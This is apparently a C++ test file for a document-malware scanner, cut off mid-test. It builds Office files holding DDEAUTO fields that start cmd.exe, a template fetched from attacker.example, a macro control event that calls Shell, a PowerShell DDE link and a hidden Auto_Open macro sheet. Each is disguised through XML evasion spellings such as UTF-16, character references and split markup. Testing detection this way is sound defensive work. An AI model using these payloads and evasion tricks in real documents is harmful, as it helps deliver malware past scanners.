// Threats in Office Open XML packages spelled as XML allows: parts in UTF-16
// of either byte order (with a byte order mark or without), blanks around
// "=" and either quote, character references, prefixes other than the
// usual ones (names are their namespace's), the markup of one field split
// by comments, processing instructions and CDATA, a control named in
// letters beyond ASCII. Each row places one threat (a DDE field, an
// attached template, a control whose event starts a program, a DDE link, a
// hidden macro sheet started by its name, a macro sheet's content type, an
// OLE object linked to an address) in one spelling; an oracle reads the
// spelled part (LibreOffice's import, or expat's reading: sifter/tests/
// xml_reading.py) and finds the threat there, and the engine must name it.
// Beside them: a part in an encoding the engine does not decode answers
// "scan incomplete", the cleaned documents open in LibreOffice with their
// text and without their macros, and harmless documents stay clean.
#include <gtest/gtest.h>

#include <functional>

#include "autohashsign/autohashsign.h"
#include "ext_scan_clean/ext_scan_clean.h"
#include "quillcore.h"
#include "tests/cfb_builder.h"
#include "tests/dropper_spellings.h"
#include "tests/package_builder.h"
#include "tests/package_cost_builder.h"
#include "tests/vba_builder.h"

namespace sifter {
namespace {

namespace t = testing;
using t::Part;
using t::ShellQuote;
using t::TempDir;

const char* kW = "http://schemas.openxmlformats.org/wordprocessingml/2006/main";
const char* kWStrict = "http://purl.oclc.org/ooxml/wordprocessingml/main";
const char* kS = "http://schemas.openxmlformats.org/spreadsheetml/2006/main";
const char* kR = "http://schemas.openxmlformats.org/officeDocument/2006/relationships";
const char* kO = "urn:schemas-microsoft-com:office:office";
const char* kPackageRels = "http://schemas.openxmlformats.org/package/2006/relationships";
const char* kContentTypes = "http://schemas.openxmlformats.org/package/2006/content-types";

// ---------------------------------------------------------------------------
// Encodings.

enum class Encoding { kUTF8, kUTF16LE, kUTF16BE, kUTF16LEUnmarked };

std::string utf16(const std::string& utf8, bool big) {
  std::string out;
  auto unit = [&](uint32_t u) {
    const char hi = char(u >> 8), lo = char(u & 0xFF);
    out += big ? hi : lo;
    out += big ? lo : hi;
  };
  for (size_t i = 0; i < utf8.size();) {
    const uint8_t c = uint8_t(utf8[i]);
    const int n = c < 0x80 ? 1 : c < 0xE0 ? 2 : c < 0xF0 ? 3 : 4;
    uint32_t cp = n == 1 ? c : n == 2 ? c & 0x1F : n == 3 ? c & 0x0F : c & 0x07;
    for (int k = 1; k < n; ++k) cp = cp << 6 | (uint8_t(utf8[i + size_t(k)]) & 0x3F);
    i += size_t(n);
    if (cp >= 0x10000) {
      unit(0xD800 + ((cp - 0x10000) >> 10));
      unit(0xDC00 + ((cp - 0x10000) & 0x3FF));
    } else {
      unit(cp);
    }
  }
  return out;
}

// A part written in UTF-8 (its declaration saying so), in another encoding.
std::string encoded(const std::string& part, Encoding e) {
  if (e == Encoding::kUTF8) return part;
  const std::string text = common::ReplaceAll(part, "encoding=\"UTF-8\"", "encoding=\"UTF-16\"");
  const bool big = e == Encoding::kUTF16BE;
  const std::string mark = e == Encoding::kUTF16LE ? "\xFF\xFE" : big ? "\xFE\xFF" : "";
  return mark + utf16(text, big);
}

const char* encodingName(Encoding e) {
  switch (e) {
    case Encoding::kUTF8:
      return "UTF-8";
    case Encoding::kUTF16LE:
      return "UTF-16LE";
    case Encoding::kUTF16BE:
      return "UTF-16BE";
    case Encoding::kUTF16LEUnmarked:
      return "UTF-16LE without a byte order mark";
  }
  return "";
}

// ---------------------------------------------------------------------------
// The oracle: what expat reads of a part, as "namespace\tvalue" lines.

struct Reading {
  std::string ns, value;
};

std::vector<Reading> expatReading(const std::string& package, const std::string& part, const std::string& local,
                                  const std::string& attribute) {
  std::string out;
  t::Run("PYTHONIOENCODING=utf-8 " + t::Python() + " " + ShellQuote(t::SourcePath("sifter/tests/xml_reading.py")) + " " +
             ShellQuote(package) + " " + ShellQuote(part) + " " + ShellQuote(local) + " " + ShellQuote(attribute) + " 2>&1",
         &out);
  std::vector<Reading> readings;
  size_t pos = 0;
  while (pos < out.size()) {
    size_t nl = out.find('\n', pos);
    if (nl == std::string::npos) nl = out.size();
    const std::string line = out.substr(pos, nl - pos);
    pos = nl + 1;
    const size_t tab = line.find('\t');
    if (tab == std::string::npos || tab + 2 > line.size() || line[tab + 1] != '"') continue;
    // A JSON string of the characters the values here hold.
    std::string value;
    for (size_t i = tab + 2; i + 1 < line.size(); ++i) {
      if (line[i] == '\\' && i + 2 < line.size()) ++i;
      value += line[i];
    }
    readings.push_back({line.substr(0, tab), value});
  }
  return readings;
}

// LibreOffice's field codes of a Word document, from its flat text document.
std::vector<std::string> fieldCodes(const std::string& fodt) {
  std::vector<std::string> codes;
  const std::string key = "field:name=\"vnd.oasis.opendocument.field.code\" field:value=\"";
  for (size_t at = fodt.find(key); at != std::string::npos; at = fodt.find(key, at + 1)) {
    const size_t from = at + key.size();
    codes.push_back(common::ReplaceAll(fodt.substr(from, fodt.find('"', from) - from), "&quot;", "\""));
  }
  return codes;
}

// ---------------------------------------------------------------------------
// The places.

const std::string kDecl = "<?xml version=\"1.0\" encoding=\"UTF-8\" standalone=\"yes\"?>\n";

// A Word document of three paragraphs, the second holding `field`, its
// elements prefixed `p` in namespace `ns`; `field` is written with "w:".
std::string wordDocument(const std::string& field, const std::string& p = "w", const std::string& ns = kW) {
  const std::string body = "<w:p><w:r><w:t>Before the field</w:t></w:r></w:p><w:p>" + field +
                           "</w:p><w:p><w:r><w:t>After the field</w:t></w:r></w:p>";
  return kDecl + "<" + p + ":document xmlns:" + p + "=\"" + ns + "\" xmlns:r=\"" + kR + "\" xmlns:o=\"" + kO + "\"><" + p +
         ":body>" + common::ReplaceAll(body, "w:", p + ":") + "</" + p + ":body></" + p + ":document>";
}

std::string ddeField(const std::string& code) {
  return "<w:r><w:fldChar w:fldCharType=\"begin\"/></w:r><w:r><w:instrText xml:space=\"preserve\">" + code +
         "</w:instrText></w:r><w:r><w:fldChar w:fldCharType=\"separate\"/></w:r><w:r><w:t>result</w:t></w:r>"
         "<w:r><w:fldChar w:fldCharType=\"end\"/></w:r>";
}
const std::string kDDECode = " DDEAUTO c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" ";

std::string wordPackage(const std::string& dir, const std::string& name, const std::vector<t::PkgMember>& parts) {
  const std::string path = dir + "/" + name;
  t::BuildPackage(path, {t::OpenXMLTestData("harmless-clean.docx"), {}, parts});
  return path;
}

// A Word document whose story beside the body (a header, a footer, the
// footnotes, the endnotes, the comments) holds a paragraph "Before the
// field" and `field`, as Word writes each: the part, the document part's
// relationship to it and its content type, and its reference from the body.
struct Story {
  const char* kind;       // the relationship's type and the part's name
  const char* root;       // the part's root element
  const char* contentType;
  const char* noteElement;  // the element a note or comment is, or none
  const char* reference;    // what the body holds of it
  bool sectionReference;    // the reference stands in the section's properties
};
const Story kStories[] = {
    {"header", "hdr", "header", nullptr, "<w:headerReference w:type=\"default\" r:id=\"rIdS\"/>", true},
    {"footer", "ftr", "footer", nullptr, "<w:footerReference w:type=\"default\" r:id=\"rIdS\"/>", true},
    {"footnotes", "footnotes", "footnotes", "footnote", "<w:p><w:r><w:footnoteReference w:id=\"1\"/></w:r></w:p>", false},
    {"endnotes", "endnotes", "endnotes", "endnote", "<w:p><w:r><w:endnoteReference w:id=\"1\"/></w:r></w:p>", false},
    {"comments", "comments", "comments", "comment",
     "<w:p><w:commentRangeStart w:id=\"1\"/><w:r><w:t>commented</w:t></w:r><w:commentRangeEnd w:id=\"1\"/>"
     "<w:r><w:commentReference w:id=\"1\"/></w:r></w:p>",
     false},
};
std::string storyPackage(const std::string& dir, const std::string& name, const Story& story, const std::string& field) {
  const std::string base = t::OpenXMLTestData("harmless-clean.docx");
  const std::string kind = story.kind;
  const std::string part = kind == "header" || kind == "footer" ? kind + "1.xml" : kind + ".xml";
  const std::string paragraph = "<w:p><w:r><w:t>Before the field</w:t></w:r>" + field + "</w:p>";
  std::string inner = paragraph;
  if (story.noteElement) {
    const std::string e = std::string("w:") + story.noteElement;
    const std::string attrs = kind == "comments" ? " w:author=\"a\" w:date=\"2024-01-01T00:00:00Z\" w:initials=\"a\"" : "";
    inner = "<" + e + " w:id=\"1\"" + attrs + ">" + paragraph + "</" + e + ">";
    if (kind != "comments")
      inner = "<" + e + " w:type=\"separator\" w:id=\"-1\"><w:p><w:r><w:separator/></w:r></w:p></" + e + "><" + e +
              " w:type=\"continuationSeparator\" w:id=\"0\"><w:p><w:r><w:continuationSeparator/></w:r></w:p></" + e + ">" +
              inner;
  }
  const std::string xml = kDecl + "<w:" + story.root + " xmlns:w=\"" + kW + "\" xmlns:r=\"" + kR + "\">" + inner + "</w:" +
                          story.root + ">";
  std::string ct = t::ReadPart(base, "[Content_Types].xml");
  ct.insert(ct.find("</Types>"),
            t::Override("/word/" + part, std::string("application/vnd.openxmlformats-officedocument.wordprocessingml.") +
                                             story.contentType + "+xml"));
  std::string rels = t::ReadPart(base, "word/_rels/document.xml.rels");
  rels.insert(rels.find("</Relationships>"), t::Rel("rIdS", std::string(kR) + "/" + kind, part));
  std::string document = t::ReadPart(base, "word/document.xml");
  const size_t sect = document.find("<w:sectPr");
  if (story.sectionReference) document.insert(document.find('>', sect) + 1, story.reference);
  else document.insert(sect, story.reference);
  return wordPackage(dir, name,
                     {Part("[Content_Types].xml", ct), Part("word/_rels/document.xml.rels", rels),
                      Part("word/document.xml", document), Part("word/" + part, xml)});
}

std::string settings(const std::string& inner, const std::string& p = "w", const std::string& ns = kW) {
  return kDecl + "<" + p + ":settings xmlns:" + p + "=\"" + ns + "\" xmlns:r=\"" + kR + "\"><" + p + ":zoom " + p +
         ":percent=\"100\"/>" + inner + "</" + p + ":settings>";
}
std::vector<t::PkgMember> templateParts(const std::string& settingsPart) {
  return {Part("word/settings.xml", settingsPart),
          Part("word/_rels/settings.xml.rels",
               t::RelationshipsWith(t::Rel("rId1", std::string(kR) + "/attachedTemplate", "http://attacker.example/t.dotm",
                                           "External")))};
}

// A Word macro document: ThisDocument's code, and the document part.
std::string macroDocument(const std::string& dir, const std::string& name, const std::string& code,
                          const std::string& document, Encoding typesEncoding = Encoding::kUTF8,
                          Encoding relsEncoding = Encoding::kUTF8, uint16_t codePage = 1252) {
  const std::string base = t::OpenXMLTestData("harmless-clean.docm");
  std::string ct = t::ReadPart(base, "[Content_Types].xml");
  ct.insert(ct.find("<Default Extension=\"rels\""), t::VBAProjectDefault());
  std::string rels = t::ReadPart(base, "word/_rels/document.xml.rels");
  rels.insert(rels.find("</Relationships>"),
              t::Rel("rId9", "http://schemas.microsoft.com/office/2006/relationships/vbaProject", "vbaProject.bin"));
  t::WriteFile(dir + "/" + name + ".vba",
               t::BuildCfb(t::CfbNode::Storage("Root Entry", t::SimpleVbaProject({{"ThisDocument", "Attribute VB_Name = \"ThisDocument\"\r\n" + code}}, codePage))));
  const std::string path = dir + "/" + name;
  t::BuildPackage(path, {base,
                         {},
                         {Part("[Content_Types].xml", encoded(ct, typesEncoding)),
                          Part("word/_rels/document.xml.rels", encoded(rels, relsEncoding)),
                          t::PartFromFile("word/vbaProject.bin", dir + "/" + name + ".vba"), Part("word/document.xml", document),
                          Part("word/activeX/activeX1.xml",
                               t::XmlDecl() + "<ax:ocx xmlns:ax=\"http://schemas.microsoft.com/office/2006/activeX\" "
                                              "ax:classid=\"{6E182020-F460-11CE-9BCD-00AA00608E01}\" ax:persistence=\"persistStreamInit\"/>")}});
  return path;
}
// The event of a frame control, in the code page of the project.
std::string layoutEvent(const std::string& control) {
  return "Private Sub " + control + "_Layout()\r\n  Shell \"cmd.exe /c calc\", vbHide\r\nEnd Sub\r\n";
}
std::string controlElement(const std::string& attributes) {
  return "<w:r><w:object><w:control r:id=\"rIdC0\" " + attributes + " w:shapeid=\"_x0000_i1025\"/></w:object></w:r>";
}

std::string externalLinkPackage(const std::string& dir, const std::string& name, const std::string& link) {
  const std::string path = dir + "/" + name;
  t::BuildPackage(path, {"",
                         {},
                         {Part("[Content_Types].xml", t::ContentTypesWith(t::Override("/xl/workbook.xml", t::ExcelMain()))),
                          Part("xl/workbook.xml", "<workbook/>"), Part("xl/externalLinks/externalLink1.xml", link)}});
  return path;
}
std::string ddeLink(const std::string& p = "") {
  const std::string q = p.empty() ? "" : p + ":";
  return kDecl + "<" + q + "externalLink xmlns" + (p.empty() ? "" : ":" + p) + "=\"" + kS + "\"><" + q +
         "ddeLink ddeService=\"powershell\" ddeTopic=\"-c start C:\\x\\payload.EXE\"/></" + q + "externalLink>";
}

// The Excel 4.0 sample's workbook: its macro sheet hidden (or not) and
// started by its Auto_Open name, the workbook's elements prefixed `p`,
// `blank` after the names of the lists' start tags.
std::string workbook(bool hidden, const std::string& p = "", const std::string& blank = "") {
  const std::string q = p.empty() ? "" : p + ":";
  return kDecl + "<" + q + "workbook xmlns" + (p.empty() ? "" : ":" + p) + "=\"" + kS + "\" xmlns:r=\"" + kR + "\"><" + q +
         "sheets" + blank + "><" + q + "sheet name=\"Macro1\" sheetId=\"2\"" + (hidden ? " state=\"hidden\"" : "") +
         " r:id=\"rId1\"/><" + q + "sheet name=\"Sheet1\" sheetId=\"1\" r:id=\"rId2\"/></" + q + "sheets><" + q +
         "definedNames" + blank + "><" + q + "definedName name=\"_xlnm.Auto_Open\">Macro1!$A$1</" + q + "definedName></" + q +
         "definedNames></" + q + "workbook>";
}
std::string macroSheetPackage(const std::string& dir, const std::string& name, const std::vector<t::PkgMember>& parts) {
  const std::string path = dir + "/" + name;
  std::vector<t::PkgMember> members = parts;
  members.push_back(Part("xl/worksheets/sheet1.xml",
                         kDecl + "<worksheet xmlns=\"" + kS + "\"><sheetData><row r=\"1\"><c r=\"A1\" t=\"inlineStr\"><is><t>"
                                 "Quarterly figures</t></is></c></row></sheetData></worksheet>"));
  t::BuildPackage(path, {t::OpenXMLTestData("excel4_sample_macro.xlsm"), {}, members});
  return path;
}

// The sample's content types, their elements prefixed `p`.
std::string macroSheetTypes(const std::string& p) {
  std::string ct = t::ReadPart(t::OpenXMLTestData("excel4_sample_macro.xlsm"), "[Content_Types].xml");
  ct = common::ReplaceAll(ct, "<Types xmlns=", "<" + p + ":Types xmlns:" + p + "=");
  for (const char* e : {"Default ", "Override "}) ct = common::ReplaceAll(ct, std::string("<") + e, "<" + p + ":" + e);
  return common::ReplaceAll(ct, "</Types>", "</" + p + ":Types>");
}

std::string oleLinkRelationships(const std::string& p) {
  std::string rels = t::ReadPart(t::OpenXMLTestData("sample_with_external_link_to_doc.docx"), "word/_rels/document.xml.rels");
  rels = common::ReplaceAll(rels, "<Relationship ", "<" + p + ":Relationship ");
  rels = common::ReplaceAll(rels, "<Relationships", "<" + p + ":Relationships");
  rels = common::ReplaceAll(rels, "xmlns=\"" + std::string(kPackageRels), "xmlns:" + p + "=\"" + kPackageRels);
  return common::ReplaceAll(rels, "</Relationships>", "</" + p + ":Relationships>");
}

// ---------------------------------------------------------------------------
// The table.

struct Row {
  std::string place, spelling;
  std::function<std::string(const std::string& dir)> make;
  std::string virus;
  // The oracle: LibreOffice's field codes hold a DDEAUTO field, or expat
  // reads `value` from an element `local` (attribute `attribute`) of the
  // part, in one of the namespaces.
  bool libreOfficeField = false;
  std::string part, local, attribute, value;
  std::vector<std::string> namespaces = {};
};

std::vector<Row> rows() {
  const std::string kDDEAuto = "MSWord.DDEAuto.a";
  const std::string kTemplate = "MSWord.TemplateInjection.a";
  const std::string kDropper = "Macro.Word.AutoRunDropper";
  const std::string kDDELink = "MSExcel.DDEShell.a";
  const std::string kOleLink = "MSOffice.RemoteOLELink.gen";
  const std::string templateId = std::string(kR) + "}id";
  const std::string wName = std::string(kW) + "}name";
  std::vector<Row> rows;
  int n = 0;
  auto file = [&n](const char* ext) { return "row" + std::to_string(n++) + ext; };

  // A DDEAUTO field.
  for (Encoding e : {Encoding::kUTF16LE, Encoding::kUTF16BE, Encoding::kUTF16LEUnmarked})
    rows.push_back({"DDE field", encodingName(e),
                    [e, f = file(".docx")](const std::string& d) {
                      return wordPackage(d, f, {Part("word/document.xml", encoded(wordDocument(ddeField(kDDECode)), e))});
                    },
                    kDDEAuto, true, "", "", "", "", {}});
  rows.push_back({"DDE field", "character references",
                  [f = file(".docx")](const std::string& d) {
                    return wordPackage(d, f,
                                       {Part("word/document.xml",
                                             wordDocument(ddeField(common::ReplaceAll(kDDECode, "DDEAUTO", "&#68;DE&#x41;UTO"))))});
                  },
                  kDDEAuto, true, "", "", "", "", {}});
  rows.push_back({"DDE field", "split over runs by a comment, a processing instruction and CDATA",
                  [f = file(".docx")](const std::string& d) {
                    const std::string code = common::ReplaceAll(
                        kDDECode, "DDEAUTO", "DD<!-- x --></w:instrText></w:r><w:r><w:instrText><?pi x?><![CDATA[EA]]>UTO");
                    return wordPackage(d, f, {Part("word/document.xml", wordDocument(ddeField(code)))});
                  },
                  kDDEAuto, true, "", "", "", "", {}});

  // A DDEAUTO field in a story beside the body, which LibreOffice imports
  // as a field there (in the comments it keeps only the field's result:
  // expat reads the code).
  for (const Story& story : kStories) {
    const bool comments = std::string(story.kind) == "comments";
    rows.push_back({"DDE field", std::string("in the ") + story.kind,
                    [&story, f = file(".docx")](const std::string& d) { return storyPackage(d, f, story, ddeField(kDDECode)); },
                    kDDEAuto, !comments, comments ? "word/comments.xml" : "", comments ? "instrText" : "",
                    comments ? "#text" : "", comments ? " DDEAUTO c:\\\\windows\\\\system32\\\\cmd.exe \"/k calc.exe\" " : "",
                    comments ? std::vector<std::string>{kW} : std::vector<std::string>{}});
  }

  // A template attached from an address.
  for (Encoding e : {Encoding::kUTF16LE, Encoding::kUTF16BE})
    rows.push_back({"attached template", encodingName(e),
                    [e, f = file(".docx")](const std::string& d) {
                      return wordPackage(d, f, templateParts(encoded(settings("<w:attachedTemplate r:id=\"rId1\"/>"), e)));
                    },
                    kTemplate, false, "word/settings.xml", "attachedTemplate", templateId, "rId1", {kW}});
  rows.push_back({"attached template", "another prefix",
                  [f = file(".docx")](const std::string& d) {
                    return wordPackage(d, f, templateParts(settings("<q:attachedTemplate r:id=\"rId1\"/>", "q")));
                  },
                  kTemplate, false, "word/settings.xml", "attachedTemplate", templateId, "rId1", {kW}});
  rows.push_back({"attached template", "the strict namespace, another prefix",
                  [f = file(".docx")](const std::string& d) {
                    return wordPackage(d, f, templateParts(settings("<s:attachedTemplate r:id=\"rId1\"/>", "s", kWStrict)));
                  },
                  kTemplate, false, "word/settings.xml", "attachedTemplate", templateId, "rId1", {kWStrict}});
  rows.push_back({"attached template", "a character reference",
                  [f = file(".docx")](const std::string& d) {
                    return wordPackage(d, f, templateParts(settings("<w:attachedTemplate r:id=\"rId&#49;\"/>")));
                  },
                  kTemplate, false, "word/settings.xml", "attachedTemplate", templateId, "rId1", {kW}});

  // A control whose event starts a program.
  for (Encoding e : {Encoding::kUTF16LE, Encoding::kUTF16BE})
    rows.push_back({"control name", encodingName(e),
                    [e, f = file(".docm")](const std::string& d) {
                      return macroDocument(d, f, layoutEvent("Frame1"),
                                           encoded(wordDocument(controlElement("w:name=\"Frame1\"")), e));
                    },
                    kDropper, false, "word/document.xml", "control", wName, "Frame1", {kW}});
  rows.push_back({"control name", "blanks around = and single quotes",
                  [f = file(".docm")](const std::string& d) {
                    return macroDocument(d, f, layoutEvent("Frame1"), wordDocument(controlElement("w:name \n= 'Frame1'")));
                  },
                  kDropper, false, "word/document.xml", "control", wName, "Frame1", {kW}});
  rows.push_back({"control name", "character references",
                  [f = file(".docm")](const std::string& d) {
                    return macroDocument(d, f, layoutEvent("Frame1"), wordDocument(controlElement("w:name=\"Fr&#97;me&#x31;\"")));
                  },
                  kDropper, false, "word/document.xml", "control", wName, "Frame1", {kW}});
  rows.push_back({"control name", "an attribute name of another namespace first",
                  [f = file(".docm")](const std::string& d) {
                    return macroDocument(d, f, layoutEvent("Frame1"),
                                         wordDocument(controlElement("o:name=\"Decoy\" w:name=\"Frame1\"")));
                  },
                  kDropper, false, "word/document.xml", "control", wName, "Frame1", {kW}});
  rows.push_back({"control name", "letters beyond ASCII",
                  [f = file(".docm")](const std::string& d) {
                    return macroDocument(d, f, layoutEvent("K\xE4stchen1"),
                                         wordDocument(controlElement("w:name=\"K\xC3\xA4stchen1\"")));
                  },
                  kDropper, false, "word/document.xml", "control", wName, "K\xC3\xA4stchen1", {kW}});

  // The control's name and the event's in letters beyond ASCII, in
  // another case, in the code page the project is written in.
  for (const t::ControlInAnotherCase& c : t::ControlsInOtherCases())
    rows.push_back({"control name", std::string("the event in ") + c.what,
                    [c, f = file(".docm")](const std::string& d) {
                      return macroDocument(d, f, layoutEvent(c.event),
                                           wordDocument(controlElement("w:name=\"" + c.control + "\"")), Encoding::kUTF8,
                                           Encoding::kUTF8, c.codePage);
                    },
                    kDropper, false, "word/document.xml", "control", wName, c.control, {kW}});

  // A DDE link to a program.
  for (Encoding e : {Encoding::kUTF16LE, Encoding::kUTF16BE})
    rows.push_back({"DDE link", encodingName(e),
                    [e, f = file(".xlsx")](const std::string& d) { return externalLinkPackage(d, f, encoded(ddeLink(), e)); },
                    kDDELink, false, "xl/externalLinks/externalLink1.xml", "ddeLink", "ddeService", "powershell", {kS}});

  // A hidden macro sheet that its Auto_Open name starts.
  const std::string heuristic = ext_scan_clean::HeuristicVirusName();
  rows.push_back({"macro sheet lists", "a prefix",
                  [f = file(".xlsm")](const std::string& d) {
                    return macroSheetPackage(d, f, {Part("xl/workbook.xml", workbook(true, "x"))});
                  },
                  heuristic, false, "xl/workbook.xml", "sheet", "state", "hidden", {kS}});
  rows.push_back({"macro sheet lists", "blanks in the lists' start tags",
                  [f = file(".xlsm")](const std::string& d) {
                    return macroSheetPackage(d, f, {Part("xl/workbook.xml", workbook(true, "", " "))});
                  },
                  heuristic, false, "xl/workbook.xml", "sheet", "state", "hidden", {kS}});
  for (Encoding e : {Encoding::kUTF16LE, Encoding::kUTF16BE})
    rows.push_back({"macro sheet lists", encodingName(e),
                    [e, f = file(".xlsm")](const std::string& d) {
                      return macroSheetPackage(d, f, {Part("xl/workbook.xml", encoded(workbook(true), e))});
                    },
                    heuristic, false, "xl/workbook.xml", "sheet", "state", "hidden", {kS}});

  // The package's own parts, its content types and relationships, were read
  // by an XML parser already (prefixes, UTF-16): the one reading keeps them.
  // The macro sheet's content type.
  rows.push_back({"content type", "a prefix",
                  [f = file(".xlsm")](const std::string& d) {
                    return macroSheetPackage(d, f, {Part("xl/workbook.xml", workbook(true)),
                                                    Part("[Content_Types].xml", macroSheetTypes("ct"))});
                  },
                  heuristic, false, "[Content_Types].xml", "Override", "ContentType", "application/vnd.ms-excel.macrosheet+xml",
                  {kContentTypes}});

  // An OLE object linked to an address.
  rows.push_back({"relationship target", "a prefix",
                  [f = file(".docx")](const std::string& d) {
                    const std::string path = d + "/" + f;
                    t::BuildPackage(path, {t::OpenXMLTestData("sample_with_external_link_to_doc.docx"),
                                           {},
                                           {Part("word/_rels/document.xml.rels", oleLinkRelationships("pr"))}});
                    return path;
                  },
                  kOleLink, false, "word/_rels/document.xml.rels", "Relationship", "TargetMode", "External", {kPackageRels}});
  return rows;
}

class XmlSpellings : public ::testing::Test {
 protected:
  void SetUp() override {
    t::MakeRuleFolder(engine_.path(), {t::DistDir() + "/vdb/ooxml.db"});
    t::ChangeDir in(engine_.path());
    t::CaptureOutput quiet;
    std::free(InitEngine());
  }
  std::string scan(const std::string& path, int mode = 0) { return t::ProcessIn(engine_.path(), path, mode, &err_); }
  TempDir engine_, docs_;
  std::string err_;
};

TEST_F(XmlSpellings, EveryReaderFindsTheThreat) {
  const std::vector<Row> table = rows();
  std::vector<std::string> paths, fields;
  for (const Row& r : table) {
    paths.push_back(r.make(docs_.path()));
    if (r.libreOfficeField) fields.push_back(paths.back());
  }
  const std::vector<std::string> texts = t::LibreOfficeTexts(fields, "fodt");
  size_t field = 0;
  for (size_t i = 0; i < table.size(); ++i) {
    const Row& r = table[i];
    SCOPED_TRACE(r.place + ", " + r.spelling);
    if (r.libreOfficeField) {
      const std::string& text = texts[field++];
      ASSERT_TRUE(common::Contains(text, "Before the field")) << "LibreOffice cannot load it";
      bool dde = false;
      for (const std::string& code : fieldCodes(text))
        dde = dde || common::StartsWith(code.substr(code.find_first_not_of(' ')), "DDEAUTO c:");
      EXPECT_TRUE(dde) << "LibreOffice reads no DDEAUTO field";
    } else {
      bool read = false;
      for (const Reading& reading : expatReading(paths[i], r.part, r.local, r.attribute))
        read = read || (reading.value == r.value &&
                        std::find(r.namespaces.begin(), r.namespaces.end(), reading.ns) != r.namespaces.end());
      EXPECT_TRUE(read) << "expat does not read " << r.value;
    }
    EXPECT_EQ(scan(paths[i]), t::ScanAnswer(2, r.virus)) << err_;
  }
}

// A part in an encoding the engine does not decode, which LibreOffice
// reads: the threat in it is not found, and the scan says so.
TEST_F(XmlSpellings, AnEncodingNotDecodedIsAnIncompleteScan) {
  // Shift_JIS, as LibreOffice reads it (its "\" is a yen sign).
  const std::string document = common::ReplaceAll(
      common::ReplaceAll(wordDocument(ddeField(kDDECode)), "encoding=\"UTF-8\"", "encoding=\"Shift_JIS\""),
      "Before the field", "Before the field \x93\xFA\x96\x7B");
  const std::string path = wordPackage(docs_.path(), "sjis.docx", {Part("word/document.xml", document)});
  const std::string text = t::LibreOfficeTexts({path}, "fodt")[0];
  ASSERT_TRUE(common::Contains(text, "Before the field \xE6\x97\xA5\xE6\x9C\xAC")) << "LibreOffice cannot load it";
  bool dde = false;
  for (const std::string& code : fieldCodes(text)) dde = dde || common::Contains(code, "DDEAUTO");
  EXPECT_TRUE(dde);
  EXPECT_EQ(scan(path), "{\"Success\":0,\"WBGStatus\":0,\"VirusName\":\"\",\"DoAction\":0,\"CleanState\":0,"
                        "\"Message\":\"scan incomplete: document parts were not read: word/document.xml "
                        "(XML in encoding Shift_JIS is not read)\"}");
}

// The field reading parses as much of the document parts as a package of
// its size may hold at the ratios office markup packs at (100 times its
// size, and never less than 16 MiB): a DDEAUTO field after 20 MiB of
// fields, packing 25:1 as Word's do, is found; in a package of some 0.1 MB
// whose document part is 15.5 MiB of one field over and over (far beyond
// what real markup packs), a field in its header lies beyond the 16 MiB
// parsed, and the scan says so.
TEST_F(XmlSpellings, TheFieldReadingGrowsWithThePackage) {
  const std::string within = docs_ / "within.docx";
  t::WriteFile(within, t::FieldsBeforeDdeFieldPackage(20u << 20, false));
  EXPECT_EQ(scan(within), t::ScanAnswer(2, "MSWord.DDEAuto.a"));

  auto repeated = [](size_t bytes) {
    std::string fields;
    while (fields.size() < bytes) fields += ddeField(" PAGE ");
    return fields;
  };
  const std::string header =
      storyPackage(docs_.path(), "header.docx", kStories[0], repeated(size_t(1) << 20) + ddeField(kDDECode));
  t::WriteFile(docs_ / "document.xml", wordDocument(repeated((size_t(31) << 20) / 2)));
  const std::string beyond = docs_ / "beyond.docx";
  t::BuildPackage(beyond, {header, {}, {t::PartFromFile("word/document.xml", docs_ / "document.xml")}});
  ASSERT_LT(t::ReadFile(beyond).size(), size_t(160000));
  EXPECT_EQ(scan(beyond), "{\"Success\":0,\"WBGStatus\":0,\"VirusName\":\"\",\"DoAction\":0,\"CleanState\":0,"
                          "\"Message\":\"scan incomplete: document parts beyond their budget of 16 MiB were not read: "
                          "word/header1.xml\"}");
}

// A Word page of one byte a character is decoded: the field is found.
TEST_F(XmlSpellings, WindowsPagesAreDecoded) {
  const std::string document =
      common::ReplaceAll(common::ReplaceAll(wordDocument(ddeField(common::ReplaceAll(kDDECode, "DDEAUTO", "DD&#69;AUTO"))),
                                            "encoding=\"UTF-8\"", "encoding=\"windows-1251\""),
                         "Before the field", "Before the field \xC6\xF3\xEA");
  const std::string path = wordPackage(docs_.path(), "cp1251.docx", {Part("word/document.xml", document)});
  const std::string text = t::LibreOfficeTexts({path}, "fodt")[0];
  ASSERT_TRUE(common::Contains(text, "Before the field \xD0\x96\xD1\x83\xD0\xBA")) << "LibreOffice cannot load it";
  EXPECT_EQ(scan(path), t::ScanAnswer(2, "MSWord.DDEAuto.a"));
}

// The cleans of such documents: a Word dropper whose document, content
// types and relationships are in UTF-16 (its control named beyond ASCII),
// or whose document is prefixed in the strict namespace; a workbook whose
// known macro sheet is listed in a prefixed UTF-16 workbook. Each is
// cleaned, rescans clean, holds no macro and no entry of one, and opens in
// LibreOffice with its text.
TEST_F(XmlSpellings, CleanedSpellingsOpenInLibreOffice) {
  const std::string utf16Dropper =
      macroDocument(docs_.path(), "utf16.docm", layoutEvent("K\xE4stchen1"),
                    encoded(wordDocument(controlElement("w:name=\"K\xC3\xA4stchen1\"")), Encoding::kUTF16LE),
                    Encoding::kUTF16BE, Encoding::kUTF16LE);
  const std::string strictDropper =
      macroDocument(docs_.path(), "strict.docm", layoutEvent("Frame1"),
                    wordDocument(controlElement("w:name='Frame1'"), "s", kWStrict));
  for (const std::string& path : {utf16Dropper, strictDropper}) {
    SCOPED_TRACE(path);
    EXPECT_EQ(scan(path, 1), t::ScanAnswer(2, "Macro.Word.AutoRunDropper", 2, 1)) << err_;
    EXPECT_EQ(scan(path), t::ScanAnswer(0, ""));
    for (const t::PkgListing& member : t::ListPackage(path))
      EXPECT_FALSE(common::Contains(common::ToLower(member.name), "vbaproject")) << member.name << " is left";
    for (const Reading& r : expatReading(path, "word/_rels/document.xml.rels", "Relationship", "Target"))
      EXPECT_NE(r.value, "vbaProject.bin");
    for (const Reading& r : expatReading(path, "[Content_Types].xml", "Default", "ContentType"))
      EXPECT_NE(r.value, "application/vnd.ms-office.vbaProject");
  }

  // The macro sheet known by its digest, so that the clean takes it out.
  const std::string sheet = t::ReadPart(t::OpenXMLTestData("excel4_sample_macro.xlsm"), "xl/macrosheets/sheet1.xml");
  {
    auto db = autohashsign::OpenHashSignDb(engine_ / "vdb/hashsign.dat");
    ASSERT_TRUE(db.ok());
    autohashsign::TABLECOLUMNS row;
    row.HashValue = common::HashSHA256(common::View(sheet));
    row.FileType = "ooxml";
